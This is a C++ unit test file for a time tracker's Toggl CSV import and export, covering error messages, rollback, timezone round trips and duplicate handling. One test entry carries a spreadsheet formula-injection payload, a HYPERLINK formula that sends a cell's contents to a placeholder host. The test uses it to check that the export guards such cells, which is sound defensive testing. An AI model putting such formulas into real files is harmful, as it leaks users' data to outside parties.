                "Unmapped | - | 2025-03-10T13:00:00+00:00 | 2025-03-10T13:30:00+00:00 | 0 | - | - | - | user-a",
                "Watched | - | 2025-03-10T14:00:00+00:00 | 2025-03-10T14:30:00+00:00 | 0 | - | - | - | watcher",
            }));
  auto db = state_->db.lock();
  EXPECT_EQ(store::query_one_integer(*db, "SELECT COUNT(*) FROM time_entries WHERE workspace_id = 'team'").value(), 5);
}

TEST_F(TogglImportTest, RefusesBeforeWritingAnything) {
  team_workspace("team", {{.user_id = "member-1", .role = "member", .status = "active"},
                          {.user_id = "gone", .role = "member", .status = "removed"}});
  const std::string good_rows = std::string(kTogglHeader) + "\nBob,,Acme,Site,Work,,No,2025-03-10,09:00,,,,x\n";
  const fs::path good = file("good.csv", good_rows);
  const fs::path huge = dir_ / "huge.csv";
  write_file(huge, good_rows);
  fs::resize_file(huge, kMaxImportFileBytes + 1);  // sparse: nothing is really written
  struct Case {
    const char* name;
    fs::path path;
    ImportMapping mapping;
    std::string error;
  } cases[] = {
      {"a removed member as target",
       good,
       {{"bob", "gone"}},
       "The user mapping names gone, who is neither you nor a member of this workspace. Open the import again and "
       "choose from the current members."},
      {"someone of no workspace as target",
       good,
       {{"bob", "stranger"}, {"x", "member-1"}},
       "The user mapping names stranger, who is neither you nor a member of this workspace. Open the import again "
       "and choose from the current members."},
      {"no such file",
       dir_ / "missing.csv",
       {},
       "Could not open the file " + (dir_ / "missing.csv").string() + ". The file or folder was not found."},
      {"a folder",
       dir_,
       {},
       "Could not open the file " + dir_.string() + ". The path names a folder, not a file. Choose a file name."},
      {"larger than an import can hold",
       huge,
       {},
       "The file is larger than 256 MB, more than one import can hold. Split it into smaller files and import them "
       "one by one."},
      {"Windows-1251 text",
       file("cp1251.csv", std::string(kTogglHeader) + "\n,,,,\xC7\xE0\xE4\xE0\xF7\xE0,,No,"
                                                      "2025-03-10,09:00,,,,\n"),
       {},
       "Line 2 of the file is not UTF-8 text. Save the CSV in UTF-8 encoding and import it again."},
      {"a bad record after good ones",
       file("late.csv", good_rows + ",,,,Late,,No,2025-03-11,09:00,,,,\"x\"y\n"),
       {},
       "Line 3 of the file has text after a closing quote; only a comma or the end of the line may follow it."},
      {"no header it knows",
       file("notes.csv", "Date,Hours,Comment\n2025-03-10,2,Work\n"),
       {},
       "required CSV columns not found: Client, Project, Task, Description, Start date, Start time. The file's "
       "header has: Date, Hours, Comment"},
      {"the Description column missing",
       file("nodesc.csv", "Client,Project,Task,Start date,Start time\n"),
       {},
       "required CSV columns not found: Description. The file's header has: Client, Project, Task, Start date, Start "
       "time"},
      {"semicolons between the cells",
       file("semicolons.csv",
            "User;Client;Project;Task;Description;Start date;Start time\n"
            "Anna;Acme;Site;Work;;2025-03-10;09:00\n"),
       {},
       "required CSV columns not found: Client, Project, Task, Description, Start date, Start time. The file "
       "separates its cells with “;”; save it with commas as the separator and import it again. The file's header "
       "has: User;Client;Project;Task;Description;Start date;Start time"},
      {"semicolons between quoted cells",
       file("quoted-semicolons.csv",
            "\xEF\xBB\xBF\"User\";\"Client\";\"Project\";\"Task\";\"Description\";\"Start date\";\"Start time\"\r\n"
            "\"Anna\";\"Acme\";\"Site\";\"Work\";\"\";\"2025-03-10\";\"09:00\"\r\n"),
       {},
       "required CSV columns not found: Client, Project, Task, Description, Start date, Start time. The file "
       "separates its cells with “;”; save it with commas as the separator and import it again. The file's header "
       "has: \"User\";\"Client\";\"Project\";\"Task\";\"Description\";\"Start date\";\"Start time\""},
      {"an empty file",
       file("empty.csv", ""),
       {},
       "The file is empty: it has no header row with column names, so nothing was imported."},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(import(kUser, c.path, c.mapping), std::unexpected(c.error));
    EXPECT_EQ(written(), (std::vector<std::int64_t>(6, 0)));
  }

  sql("UPDATE workspaces SET role = 'observer' WHERE workspace_id = 'team'");
  EXPECT_EQ(import(kUser, good),
            std::unexpected(std::string("An observer cannot import entries into this workspace.")));
  state::set_message_language(state::Language::russian);
  EXPECT_EQ(import(kUser, good),
            std::unexpected(std::string("Наблюдатель не может импортировать записи в это пространство.")));
  sql("UPDATE workspaces SET role = 'member' WHERE workspace_id = 'team'");
  EXPECT_EQ(import(kUser, dir_ / "nodesc.csv"),
            std::unexpected(std::string("Не найдены обязательные колонки CSV: Description. В заголовке файла: Client, "
                                        "Project, Task, Start date, Start time")));
  EXPECT_EQ(
      import(kUser, dir_ / "missing.csv"),
      std::unexpected("Не удалось открыть файл " + (dir_ / "missing.csv").string() + ". Файл или папка не найдены."));
  EXPECT_EQ(written(), (std::vector<std::int64_t>(6, 0)));
  EXPECT_TRUE(progress_.empty());
}

TEST_F(TogglImportTest, AStoreFailureHalfWayLeavesNothing) {
  std::string csv = std::string(kTogglHeader) + "\n";
  for (int i = 1; i <= 120; ++i) {
    const std::string minute = (i % 60 < 10 ? "0" : "") + std::to_string(i % 60);
    csv += "Anna,,Client " + std::to_string(i % 7) + ",Project " + std::to_string(i % 5) + ",Row " + std::to_string(i) +
           ",,No,2025-03-1" + std::to_string(i / 60) + ",09:" + minute + ",,,00:01:00,\"tag " + std::to_string(i % 3) +
           ", shared\"\n";
  }
  // A real store error on the 70th row's insert, after clients, projects, tags and 69 entries were written.
  sql("CREATE TRIGGER fail_row_70 BEFORE INSERT ON time_entries WHEN NEW.task = 'Row 70' BEGIN SELECT "
      "RAISE(ABORT, 'injected failure on row 70'); END");
  // SQLite's words go to the log; the person reads the generic sentence.
  EXPECT_EQ(import(kUser, file("rows.csv", csv)), std::unexpected(state::tr("error.unexpected")));
  EXPECT_EQ(written(), (std::vector<std::int64_t>(6, 0)));
  EXPECT_EQ(progress_, (std::vector<std::string>{R"({"processed":0,"total":120,"imported":0,"skipped":0})",
                                                 R"({"processed":50,"total":120,"imported":50,"skipped":0})"}));

  // The connection is usable again and the same file lands whole once the fault is gone.
  sql("DROP TRIGGER fail_row_70");
  EXPECT_EQ(import(kUser, dir_ / "rows.csv"),
            R"({"imported":120,"skipped":0,"mapped":0,"clients_created":7,"projects_created":35,"tags_created":4})");
  EXPECT_EQ(count("time_entry_tags"), 240);
  EXPECT_EQ(count("sync_queue"), 120 + 7 + 35 + 4);
}

// Our own export of a varied data set, imported by another user, gives the same entries and references.
TEST_F(TogglImportTest, OwnExportRoundTrips) {
  sql("UPDATE local_users SET timezone = 'Europe/Berlin' WHERE id = ?1", std::string(kUser));
  sign_in(std::string(kUser));
  state_->config.lock()->export_utf8_bom = true;
  add_client("c1", "Acme");
  add_client("c2", "ООО «Ромашка»");
  add_project("p1", "Website");
  sql("UPDATE projects SET client_id = 'c1' WHERE id = 'p1'");
  add_project("p2", "Internal");
  add_project("p3", "Website");
  sql("UPDATE projects SET client_id = 'c2' WHERE id = 'p3'");
  add_tag("t1", "design");
  add_tag("t2", "срочно");
  add_tag("t3", "review");
  add_entry({.id = "e1",
             .start = "2025-03-03T08:00:00Z",
             .end = "2025-03-03T09:30:00Z",
             .task = "Landing page",
             .project = "p1",
             .client = "c1",
             .tags = {"t1", "t3"},
             .billable = true,
             .description = "Say \"hi\", then\nleave"});
  add_entry({.id = "e2",
             .start = "2025-03-04T22:30:00Z",
             .end = "2025-03-05T01:15:00Z",
             .task = "Night deploy",
             .project = "p2",
             .tags = {"t2"}});
  add_entry({.id = "e3",
             .start = "2025-03-30T00:30:00Z",
             .end = "2025-03-30T02:00:00Z",
             .task = "Across the change",
             .project = "p3",
             .client = "c2",
             .description = "Вёрстка, правки"});
  add_entry({.id = "e4",
             .start = "2025-06-10T12:00:00Z",
             .end = "2025-06-10T12:00:00Z",
             .task = "Zero length",
             .client = "c1",
             .billable = true});
  add_entry({.id = "e5",
             .start = "2025-07-01T07:00:00Z",
             .end = "2025-07-02T08:03:04Z",
             .task = "Задача на сутки",
             .tags = {"t1", "t2", "t3"}});
  // Texts a spreadsheet would run as formulas, and one that already looks guarded.
  add_client("c3", "@Corp");
  add_tag("t4", "+1");
  add_entry({.id = "e6",
             .start = "2025-08-01T07:00:00Z",
             .end = "2025-08-01T08:00:00Z",
             .task = "=HYPERLINK(\"http://x.test/?\"&A1)",
             .client = "c3",
             .tags = {"t4"},
             .description = "-5 min"});
  add_entry({.id = "e7",
             .start = "2025-08-02T07:00:00Z",
             .end = "2025-08-02T08:00:00Z",
             .task = "'=already",
             .description = "\tindented"});

  const fs::path exported = dir_ / "export.csv";
  ExportRequest request;
  request.user_id = kUser;
  request.format = "toggl_csv";
  request.preset = "all";
  request.path = exported.string();
  ASSERT_EQ(export_report(*state_, request), "7");
  EXPECT_NE(read_file(exported).find("\"'=HYPERLINK("), std::string::npos);
  ASSERT_TRUE(read_file(exported).starts_with("\xEF\xBB\xBF\"User\""));

  add_user("fresh", "Europe/Berlin");
  EXPECT_EQ(import("fresh", exported).value_or("error"),
            R"({"imported":7,"skipped":0,"mapped":0,"clients_created":3,"projects_created":3,"tags_created":4,)"
            R"("long_entries":1})");
  auto same_user = [](std::vector<std::string> lines) {
    for (std::string& line : lines) line = line.substr(0, line.rfind(" | "));
    return lines;
  };
  EXPECT_EQ(same_user(entry_lines("fresh")), same_user(entry_lines(kUser)));

  // Every reference under the same name, projects under the same client.
  auto references = [&](const std::string& user) {
    auto db = state_->db.lock();
    auto rows =
        store::query_rows(*db,
                          "SELECT 'client ' || name FROM clients WHERE user_id = ?1 UNION ALL SELECT 'tag ' || name "
                          "FROM tags WHERE user_id = ?1 UNION ALL SELECT 'project ' || p.name || ' of ' || "
                          "COALESCE(c.name, '-') FROM projects p LEFT JOIN clients c ON c.id = p.client_id WHERE "
                          "p.user_id = ?1 ORDER BY 1",
                          store::read_text0, user);
    if (!rows) ADD_FAILURE() << rows.error().text();
    return rows.value_or(std::vector<std::string>{});
  };
  EXPECT_EQ(references("fresh"), references(kUser));
  EXPECT_EQ(references("fresh").size(), 10u);
}

// Entries around every clock change of 2026 in two zones, exported and
// imported again: every entry comes back at its own instant with its length.
// The layout carries no offset, so a start in a repeated hour is settled by
// the Duration where the end leaves the hour, and otherwise by the rows
// around it: two entries of one task in each pass of the hour (the file
// lists the newest first) come back each in its own pass.
TEST_F(TogglImportTest, OwnExportRoundTripsOverEveryClockChangeOf2026) {
  using namespace std::chrono;
  for (const char* zone_name : {"Europe/Berlin", "America/New_York"}) {
    SCOPED_TRACE(zone_name);
    const std::string owner = std::string("owner ") + zone_name;
    const std::string fresh = std::string("fresh ") + zone_name;
    add_user(owner, zone_name);
    add_user(fresh, zone_name);
    sign_in(owner);
    const records::Zone zone = records::parse_timezone(zone_name);

    std::vector<records::Instant> changes;
    for (records::Instant t = at("2026-01-01T00:00:00Z"); t < at("2027-01-01T00:00:00Z"); t += minutes(30)) {
      if (zone.offset_at(t) != zone.offset_at(t + minutes(30))) changes.push_back(t + minutes(30));
    }
    ASSERT_EQ(changes.size(), 2u);

    std::vector<std::string> wanted;
    int n = 0;
    auto add = [&](const std::string& task, const std::string& description, records::Instant start, seconds duration) {
      const std::string id = owner + " " + std::to_string(n++);
      add_entry({.id = id,
                 .start = records::timestamp_text(start),
                 .end = records::timestamp_text(start + duration),
                 .task = task,
                 .description = description,
                 .user = owner});
      wanted.push_back(task + "|" + description + "|" + records::timestamp_text(start) + "|" +
                       records::timestamp_text(start + duration));
    };
    for (const records::Instant change : changes) {
      // Starts every 20 minutes from 100 minutes before to 80 after, most
      // lasting 50 minutes, so some cross the change; one over the whole change.
      for (int k = -5; k <= 4; ++k) {
        const seconds duration = k == -2 ? seconds(hours(3)) : k == 0 ? seconds(minutes(70)) : seconds(minutes(50));
        add("Entry " + std::to_string(10 + n), "-", change + minutes(20 * k), duration);
      }
      // Two short entries in the hour before the change and two in the hour after.
      for (int k = 0; k < 4; ++k) {
        const int from_change = k < 2 ? -50 + 30 * k : 10 + 30 * (k - 2);
        add("Standup", "pass " + std::to_string(k), change + minutes(from_change), minutes(5 + 5 * k));
      }
    }

    const fs::path exported = dir_ / (std::string("changes ") + zone_name[0] + ".csv");
    ExportRequest request;
    request.user_id = owner;
    request.format = "toggl_csv";
    request.preset = "all";
    request.path = exported.string();
    ASSERT_EQ(export_report(*state_, request), std::to_string(wanted.size()));
    // Read as the first pass with nothing in their cells to place them: the
    // older Standup of each pair, and the entry from 60 to 10 minutes before the change.
    EXPECT_EQ(import(fresh, exported), R"({"imported":28,"skipped":0,"mapped":0,"clients_created":0,)"
                                       R"("projects_created":0,"tags_created":0,"repeated_hour_first_pass":3})");

    auto stored = [&](const std::string& user) {
      auto db = state_->db.lock();
      auto lines = store::query_rows(*db,
                                     "SELECT task || '|' || COALESCE(description, '-') || '|' || start_time || '|' || "
                                     "end_time FROM time_entries WHERE user_id = ?1 ORDER BY 1",
                                     store::read_text0, user);
      if (!lines) ADD_FAILURE() << lines.error().text();
      return lines.value_or(std::vector<std::string>{});
    };
    std::sort(wanted.begin(), wanted.end());
    EXPECT_EQ(stored(fresh), wanted);

    // The same file again: every row is there already, none comes in a second time.
    EXPECT_EQ(import(fresh, exported), R"({"imported":0,"skipped":28,"mapped":0,"clients_created":0,)"
                                       R"("projects_created":0,"tags_created":0,"skip_reasons":[{"reason":)"
                                       R"("duplicate","rows":28,"lines":[2,3,4,5,6]}]})");
    EXPECT_EQ(stored(fresh), wanted);
  }
}

// The autumn change of 2026 in zones whose clocks go back an hour, half an
// hour (Lord Howe), at midnight (Santiago, Havana) or at 02:45 (Chatham),
// through the program's own export. Two entries of one task at one
// wall-clock time, one in each pass of the repeated hour, alone in their
// file: the file lists the newest first, so each comes back in its own pass.
// One entry wholly in the second pass: its cells are those of one in the
// first pass, where it comes back. Every entry read as the first pass with
// nothing in its cells to place it is counted in the answer. A file that runs
// oldest first is settled in its own order.
TEST_F(TogglImportTest, RepeatedAutumnHourInEveryZone) {
  using namespace std::chrono;
  const char* zones[] = {"Europe/Berlin",       "America/New_York", "Europe/London",    "Australia/Sydney",
                         "Australia/Lord_Howe", "Pacific/Chatham",  "America/Santiago", "America/Havana"};
  int trip = 0;
  for (const char* zone_name : zones) {
    SCOPED_TRACE(zone_name);
    const records::Zone zone = records::parse_timezone(zone_name);
    std::optional<records::Instant> change;
    seconds shift{0};
    for (records::Instant t = at("2026-01-01T00:00:00Z"); t < at("2027-01-01T00:00:00Z"); t += minutes(15)) {
      if (zone.offset_at(t) > zone.offset_at(t + minutes(15))) {
        change = t + minutes(15);
        shift = seconds(zone.offset_at(t) - zone.offset_at(*change));
        break;
      }
    }
    ASSERT_TRUE(change);
    const seconds length = shift / 3;
    struct Wanted {
      std::string task, description;
      records::Instant start;
    };
    // Entries of one owner exported and imported by a fresh user of the zone:
    // the answer, and the entries in start order with the instants they got.
    auto round_trip = [&](const std::vector<Wanted>& entries) {
      const std::string owner = "owner " + std::to_string(++trip);
      const std::string fresh = "fresh " + std::to_string(trip);
      add_user(owner, zone_name);
      add_user(fresh, zone_name);
      sign_in(owner);
      int n = 0;
      for (const Wanted& e : entries) {
        add_entry({.id = owner + " " + std::to_string(n++),
                   .start = records::timestamp_text(e.start),
                   .end = records::timestamp_text(e.start + length),
                   .task = e.task,
                   .description = e.description,
                   .user = owner});
      }
      const fs::path exported = dir_ / ("autumn " + std::to_string(trip) + ".csv");
      ExportRequest request;
      request.user_id = owner;
      request.format = "toggl_csv";
      request.preset = "all";
      request.path = exported.string();
      EXPECT_EQ(export_report(*state_, request), std::to_string(entries.size()));
      return std::pair{import(fresh, exported), entry_lines(fresh)};
    };
    auto line = [&](const Wanted& e, records::Instant start) {
      return e.task + " | " + e.description + " | " + records::timestamp_text(start) + " | " +
             records::timestamp_text(start + length) + " | 0 | - | - | - | fresh " + std::to_string(trip);
    };
    const Wanted first{"Standup", "first pass", *change - shift + shift / 6};
    const Wanted second{"Standup", "second pass", *change + shift / 6};
    const auto [pair_answer, pair_lines] = round_trip({first, second});
    EXPECT_EQ(pair_answer, R"({"imported":2,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,)"
                           R"("tags_created":0,"repeated_hour_first_pass":1})");
    EXPECT_EQ(pair_lines, (std::vector<std::string>{line(first, first.start), line(second, second.start)}));

    const Wanted alone{"Review", "alone in the second pass", *change + shift / 2};
    const auto [alone_answer, alone_lines] = round_trip({alone});
    EXPECT_EQ(alone_answer, R"({"imported":1,"skipped":0,"mapped":0,"clients_created":0,"projects_created":0,)"
                            R"("tags_created":0,"repeated_hour_first_pass":1})");
    // An hour (in Lord Howe half an hour) early: the first pass shows the same cells.
    EXPECT_EQ(alone_lines, std::vector<std::string>{line(alone, alone.start - shift)});
  }

  // Written oldest first, with rows on either side that show the order.
  add_user("oldest first", "America/New_York");
  const fs::path csv = file("oldest-first.csv",
                            "Client,Project,Task,Description,Start date,Start time,End date,End time,Duration\n"
                            ",,Standup,before,2026-11-01,00:30:00,2026-11-01,00:40:00,00:10:00\n"
                            ",,Standup,first pass,2026-11-01,01:10:00,2026-11-01,01:20:00,00:10:00\n"
                            ",,Standup,second pass,2026-11-01,01:10:00,2026-11-01,01:20:00,00:10:00\n"
                            ",,Standup,after,2026-11-01,03:00:00,2026-11-01,03:10:00,00:10:00\n");
  EXPECT_EQ(import("oldest first", csv), R"({"imported":4,"skipped":0,"mapped":0,"clients_created":0,)"
                                         R"("projects_created":0,"tags_created":0,"repeated_hour_first_pass":1})");
  auto starts = entry_lines("oldest first");
  for (std::string& l : starts) l = l.substr(0, l.find(" | ", l.find(" | ", l.find(" | ") + 3) + 3));
  EXPECT_EQ(starts,
            (std::vector<std::string>{
                "Standup | before | 2026-11-01T04:30:00+00:00", "Standup | first pass | 2026-11-01T05:10:00+00:00",
                "Standup | second pass | 2026-11-01T06:10:00+00:00", "Standup | after | 2026-11-01T08:00:00+00:00"}));
}

// The program's own export imported again into the store it came from: every
// row is a duplicate, the timer's entries (whose starts carry a fraction the
// file does not) and those in a repeated hour included.
TEST_F(TogglImportTest, OwnExportImportedAgainIsAllDuplicates) {
  sql("UPDATE local_users SET timezone = 'America/New_York' WHERE id = ?1", std::string(kUser));
  sign_in(std::string(kUser));
  struct Case {
    const char* name;
    const char* start;
    const char* end;
  } cases[] = {
      {"typed in whole seconds", "2026-10-05T13:00:00Z", "2026-10-05T14:00:00Z"},
      {"a timer's milliseconds", "2026-10-05T15:00:00.250Z", "2026-10-05T15:30:00.750Z"},
      {"a timer's nanoseconds, ending a fraction earlier in its second", "2026-10-06T15:00:00.999999999Z",
       "2026-10-06T15:20:00.000000001Z"},
      {"first pass of the repeated hour", "2026-11-01T05:10:00.5Z", "2026-11-01T05:20:00Z"},
      {"second pass of the repeated hour", "2026-11-01T06:10:00.5Z", "2026-11-01T06:20:00Z"},
  };
  int n = 0;
  for (const Case& c : cases) {
    add_entry({.id = "e" + std::to_string(n++), .start = c.start, .end = c.end, .task = "Standup"});
  }
  const fs::path exported = dir_ / "own.csv";
  ExportRequest request;
  request.user_id = kUser;
  request.format = "toggl_csv";
  request.preset = "all";
  request.path = exported.string();
  ASSERT_EQ(export_report(*state_, request), "5");
  EXPECT_EQ(import(kUser, exported).value_or("error"),
            R"({"imported":0,"skipped":5,"mapped":0,"clients_created":0,"projects_created":0,"tags_created":0,)"
            R"("skip_reasons":[{"reason":"duplicate","rows":5,"lines":[2,3,4,5,6]}]})");
  EXPECT_EQ(count("time_entries"), 5);
}

// Export, import into a fresh store's user, export again: from the second
// trip on the file does not change, multi-tag entries included, although each
// store gives its tags new ids.
TEST_F(TogglImportTest, ExportImportExportSettles) {
  auto export_of = [&](const std::string& user, const std::string& name) {
    sign_in(user);
    const fs::path path = dir_ / name;
    ExportRequest request;
    request.user_id = user;
    request.format = "toggl_csv";
    request.preset = "all";
    request.path = path.string();
    EXPECT_EQ(export_report(*state_, request), "4");
    return path;
  };
  // Ids in the opposite order of the names.
  add_tag("t1", "zeta");
  add_tag("t2", "Mid");
  add_tag("t3", "alpha");
  add_tag("t4", "Ärger");
  add_client("c1", "Acme");
  add_entry({.id = "e1",
             .start = "2025-03-03T08:00:00Z",
             .end = "2025-03-03T09:00:00Z",
             .client = "c1",
             .tags = {"t1", "t2", "t3", "t4"}});
  add_entry({.id = "e2", .start = "2025-03-04T08:00:00Z", .end = "2025-03-04T09:00:00Z", .tags = {"t3", "t1"}});
  add_entry({.id = "e3", .start = "2025-03-05T08:00:00Z", .end = "2025-03-05T09:00:00Z", .tags = {"t2"}});
  add_entry({.id = "e4", .start = "2025-03-06T08:00:00Z", .end = "2025-03-06T09:00:00Z"});

  const std::string first = read_file(export_of(kUser, "trip-0.csv"));
  EXPECT_NE(first.find(R"("alpha, Mid, zeta, Ärger")"), std::string::npos) << first;
  std::string previous = first;
  for (int trip = 1; trip <= 2; ++trip) {
    SCOPED_TRACE(trip);
    // The same person in another installation: the file's User and Email cells stay the same.
    const std::string user = "trip-" + std::to_string(trip);
    add_user(user, "UTC", "Anna Smith", user, "anna@example.com");
    ASSERT_TRUE(import(user, dir_ / ("trip-" + std::to_string(trip - 1) + ".csv")));
    const std::string again = read_file(export_of(user, "trip-" + std::to_string(trip) + ".csv"));
    EXPECT_EQ(again, previous);
    previous = again;
  }
}

TEST_F(TogglImportTest, ListsThePeopleOfAFile) {
  struct Case {
    const char* name;
    std::string csv;
    std::vector<std::string> users;  // key | user | email | count
  } cases[] = {
      {"a User column only: one per lower-cased name",
       "Task,User\na,Иван\nb,ИВАН\nc, Bob \n",
       {"иван | Иван |  | 2", "bob | Bob |  | 1"}},
      {"e-mails that differ in case or spaces share one; the first row's texts stay",
       "User,Email\nAnn,Ann@X.org\nAnnie, ann@x.org \n",
       {"ann@x.org | Ann | Ann@X.org | 2"}},
      {"an e-mail row and a name-only row of one person are two",
       "User,Email\nAnn,ann@x.org\nAnn,\n",
       {"ann@x.org | Ann | ann@x.org | 1", "ann | Ann |  | 1"}},
      {"rows without user and e-mail count nowhere; short rows read as empty",
       "Task,User,Email\na,,\nb\nc,Bo\n",
       {"bo | Bo |  | 1"}},
      {"neither column", "Task,Client\na,b\n", {}},
      {"only the header row", "\xEF\xBB\xBFUser,Email\r\n", {}},
      {"an empty file", "", {}},
  };
  int index = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    auto users = list_csv_users(file("people-" + std::to_string(index++) + ".csv", c.csv).string());
    ASSERT_TRUE(users) << users.error().text();
    std::vector<std::string> lines;
    for (const records::CsvUser& u : *users) {
      lines.push_back(u.key + " | " + u.user + " | " + u.email + " | " + std::to_string(u.count));
    }
    EXPECT_EQ(lines, c.users);
  }
  EXPECT_EQ(as_text(import_csv_users(file("bad.csv", "User\nok\n\"open\n").string())),
            std::unexpected(std::string("The quoted cell that starts on line 3 of the file is never closed.")));
}

TEST(ImportRules, ColumnsUserKeysAndBillable) {
  const std::vector<std::string> header = {
      "\xEF\xBB\xBF"
      "x",
      " client ", "TASK", "Start Date", "Task"};
  EXPECT_EQ(find_csv_column(header, "Client"), 1u);
  EXPECT_EQ(find_csv_column(header, "Task"), 2u);
  EXPECT_EQ(find_csv_column(header, "Start date"), 3u);
  EXPECT_EQ(find_csv_column(header, "Email"), std::nullopt);
  EXPECT_EQ(csv_user_key(" Anna ", " ANNA@Example.COM "), "anna@example.com");
  EXPECT_EQ(csv_user_key(" ÄRGER ", " "), "ärger");
  EXPECT_EQ(csv_user_key("", ""), "");
}

}  // namespace
}  // namespace th::exchange::testing
